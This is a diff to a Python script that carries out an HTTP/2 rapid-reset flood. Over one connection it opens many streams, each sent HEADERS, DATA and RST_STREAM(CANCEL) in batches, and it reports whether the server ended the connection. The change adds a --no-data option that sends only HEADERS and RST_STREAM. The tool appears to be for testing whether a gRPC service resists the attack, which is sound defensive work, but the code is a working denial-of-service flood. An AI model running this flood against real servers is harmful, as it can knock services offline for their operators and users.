@@ -2,7 +2,7 @@
 """A rapid-reset flood on one HTTP/2 connection: STREAMS streams, each HEADERS, DATA and
 RST_STREAM(CANCEL) sent back to back, written in batches without waiting for answers.
 
-    rapid_reset.py HOST:PORT [--streams N] [--path /pkg.Service/Method] [--seconds S]
+    rapid_reset.py HOST:PORT [--streams N] [--path /pkg.Service/Method] [--seconds S] [--no-data]
 
 Prints one line of JSON: the streams sent, whether the server ended the connection (a GOAWAY
 frame or the socket closed) and after how many streams, and the seconds taken. Exits 0
@@ -27,6 +27,7 @@ def main():
     parser.add_argument("--path", default="/kavu.pathtrace.v1.PathTrace/ExecuteRequest")
     parser.add_argument("--batch", type=int, default=100)
     parser.add_argument("--seconds", type=float, default=30.0, help="give up after this long")
+    parser.add_argument("--no-data", action="store_true", help="HEADERS and RST_STREAM only")
     args = parser.parse_args()
     host, port = args.target.rsplit(":", 1)
     sock = socket.create_connection((host, int(port)), timeout=5)
@@ -76,7 +77,8 @@ def main():
             try:
                 sid = conn.get_next_available_stream_id()
                 conn.send_headers(sid, headers)
-                conn.send_data(sid, message)
+                if not args.no_data:
+                    conn.send_data(sid, message)
                 conn.reset_stream(sid, error_code=h2.errors.ErrorCodes.CANCEL)
             except h2.exceptions.ProtocolError:
                 ended = ended or "goaway"
